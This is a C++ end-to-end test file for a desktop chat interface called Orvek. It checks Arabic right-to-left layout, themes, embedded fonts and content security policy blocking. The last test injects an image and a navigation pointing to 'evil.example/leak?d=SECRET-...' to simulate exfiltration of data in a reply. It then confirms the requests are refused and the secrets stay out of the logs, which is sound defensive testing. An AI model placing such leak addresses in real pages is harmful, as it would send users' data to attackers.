// End to end: the real interface in the real window, in a fresh test profile, driven by
// WebKitWebDriver (needs scripts/run-tests). ctest runs each test in its own process, so each
// starts on a profile of its own.
#include <chrono>
#include <filesystem>
#include <string>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "interface/program_window.hpp"
#include "support/eventually.hpp"
#include "support/files.hpp"

namespace orvek::test {
namespace {

using namespace std::chrono_literals;

constexpr std::string_view kViolationLine = "content security policy blocked";

// A first start: the profile holds no settings.
class InterfaceEndToEnd : public ProgramWindow {
 protected:
  static void SetUpTestSuite() { open_window({}, Start::as_left); }
  static void TearDownTestSuite() { close_window(); }

  // The root view once the start-up sequence has ended ("onboarding", "main" or "failure").
  static nlohmann::json settled_view() {
    return wait_for("((view) => view && view !== 'loading' && view)"
                    "(document.querySelector('[data-root-view]')?.dataset.rootView)");
  }

  static std::string failure_text() {
    const auto text = run("return document.querySelector('[role=alert]')?.textContent ?? ''");
    return text.is_string() ? text.get<std::string>() : text.dump();
  }

  static std::string profile_log() { return read_file(root_ / "logs" / "orvek.log"); }
};

TEST_F(InterfaceEndToEnd, FirstStartIsArabicAndRightToLeftUnderTheArabicTitle) {
  ASSERT_EQ(settled_view(), "onboarding") << "failure: " << failure_text();
  const auto html = session_->execute(
      "const html = document.documentElement; return [html.getAttribute('lang'), html.getAttribute('dir')]");
  EXPECT_EQ(html, (nlohmann::json{"ar", "rtl"}));
  EXPECT_EQ(session_->get("/title"), "أورفيك | Orvek");
}

TEST_F(InterfaceEndToEnd, TheThemeSettingPaintsTheBody) {
  const std::string background = "return getComputedStyle(document.body).backgroundColor";
  set_setting("theme", "light");
  reload("onboarding");
  EXPECT_EQ(session_->execute(background), "rgb(247, 251, 250)");
  set_setting("theme", "dark");
  reload("onboarding");
  EXPECT_EQ(session_->execute(background), "rgb(6, 42, 51)");
  EXPECT_EQ(session_->execute("return document.documentElement.classList.contains('dark')"), true);
}

TEST_F(InterfaceEndToEnd, FontsLoadFromTheEmbeddedFilesAndFollowTheLanguage) {
  const std::string load_fonts =
      "const done = arguments[arguments.length - 1];"
      "const specs = [['16px \"Noto Kufi Arabic\"', 'مرحبا'], ['bold 16px \"Noto Kufi Arabic\"', 'مرحبا'],"
      "  ['16px Inter', 'Orvek'], ['600 16px Inter', 'Orvek'], ['16px \"IBM Plex Mono\"', 'const x = 1;']];"
      "Promise.all(specs.map(([font, text]) => document.fonts.load(font, text)))"
      "  .then(sets => done(sets.map(faces => faces.filter(f => f.status === 'loaded').length)),"
      "        error => done(String(error)));";
  const std::string first_family =
      "return getComputedStyle(document.body).fontFamily.split(',')[0].trim().replace(/[\"']/g, '')";

  reload("onboarding");
  const auto loaded = session_->execute_async(load_fonts);
  ASSERT_TRUE(loaded.is_array()) << loaded;
  for (const auto& count : loaded) EXPECT_GE(count.get<int>(), 1) << loaded;
  EXPECT_EQ(session_->execute(first_family), "Noto Kufi Arabic");
  // Every face of the three families comes from the page's own files.
  const auto sources = session_->execute(
      "return [...document.styleSheets].flatMap(sheet => [...sheet.cssRules])"
      "  .filter(rule => rule instanceof CSSFontFaceRule"
      "    && /Inter|Noto Kufi Arabic|IBM Plex Mono/.test(rule.style.getPropertyValue('font-family')))"
      "  .map(rule => rule.style.getPropertyValue('src'))");
  ASSERT_TRUE(sources.is_array()) << sources;
  EXPECT_EQ(sources.size(), 13u) << sources;  // 4 + 4 weights, 5 subsets of the mono face
  for (const auto& src : sources) {
    const auto text = src.get<std::string>();
    EXPECT_NE(text.find("url(\"/assets/"), std::string::npos) << text;
    EXPECT_EQ(text.find("://"), std::string::npos) << text;
  }
  set_setting("language", "en");
  reload("onboarding");
  EXPECT_EQ(session_->execute("return [document.documentElement.lang, document.documentElement.dir]"),
            (nlohmann::json{"en", "ltr"}));
  EXPECT_EQ(session_->execute(first_family), "Inter");
  set_setting("language", "ar");
}

TEST_F(InterfaceEndToEnd, NoResourceIsBlockedOnAnyScreenAndABlockedOneIsLogged) {
  set_setting("onboarded", "true");
  reload("main");
  // Visit every screen the navigation offers, then open a new chat.
  const auto visited = session_->execute_async(
      "const done = arguments[arguments.length - 1];"
      "const labels = ['المساعدون', 'الملفات والمعرفة', 'النماذج', 'الإعدادات', 'محادثة جديدة'];"
      "const buttons = labels.map(l => [...document.querySelectorAll('button')].find(b => b.textContent.trim() === l));"
      "const found = buttons.filter(Boolean);"
      "const step = i => { if (i === found.length) return setTimeout(() => done(found.length), 500);"
      "  found[i].click(); setTimeout(() => step(i + 1), 400); };"
      "step(0);");
  ASSERT_TRUE(visited.is_number()) << visited;
  RecordProperty("screens_visited_through_navigation", visited.get<int>());

  // The control: a picture from outside is refused, and the refusal reaches the log. The
  // page's log lines arrive in order, so once the control's is there, any refusal on the
  // screens visited before it would be there too.
  session_->execute("const img = new Image(); img.src = 'http://127.0.0.1:9/x.png'; document.body.append(img); return null");
  const std::string control = "content security policy blocked http://127.0.0.1 (img-src)";
  ASSERT_TRUE(eventually([&] { return profile_log().find(control) != std::string::npos; })) << profile_log();
  const std::string log = profile_log();
  EXPECT_EQ(log.find(kViolationLine), log.find(control)) << log;
}

// What a reply was made to leak may sit in the path or query of an address the page is
// refused: the logs name such an address only by its scheme and host.
TEST_F(InterfaceEndToEnd, BlockedAddressesReachTheLogsOnlyAsSchemeAndHost) {
  const std::filesystem::path logs = root_ / "logs";
  const auto all_logs = [&] {
    std::string text;
    for (const auto& entry : std::filesystem::directory_iterator(logs)) text += read_file(entry.path());
    return text;
  };
  const auto wait_for_line = [&](const std::string& line) {
    return eventually([&] { return all_logs().find(line) != std::string::npos; });
  };
  reload("onboarding");
  session_->execute(
      "const img = new Image(); img.src = 'https://evil.example/leak?d=SECRET-IMAGE'; document.body.append(img);"
      "return null");
  EXPECT_TRUE(wait_for_line("content security policy blocked https://evil.example (img-src)")) << all_logs();
  session_->execute("location.href = 'https://evil.example/leak?d=SECRET-NAVIGATION'; return null");
  EXPECT_TRUE(wait_for_line("navigation refused: https://evil.example\n")) << all_logs();
  EXPECT_EQ(session_->get("/url"), "orvek://localhost/index.html");

  const std::string text = all_logs();
  for (const char* leaked : {"SECRET", "leak?", "/leak"}) EXPECT_EQ(text.find(leaked), std::string::npos) << leaked;
}

}  // namespace
}  // namespace orvek::test
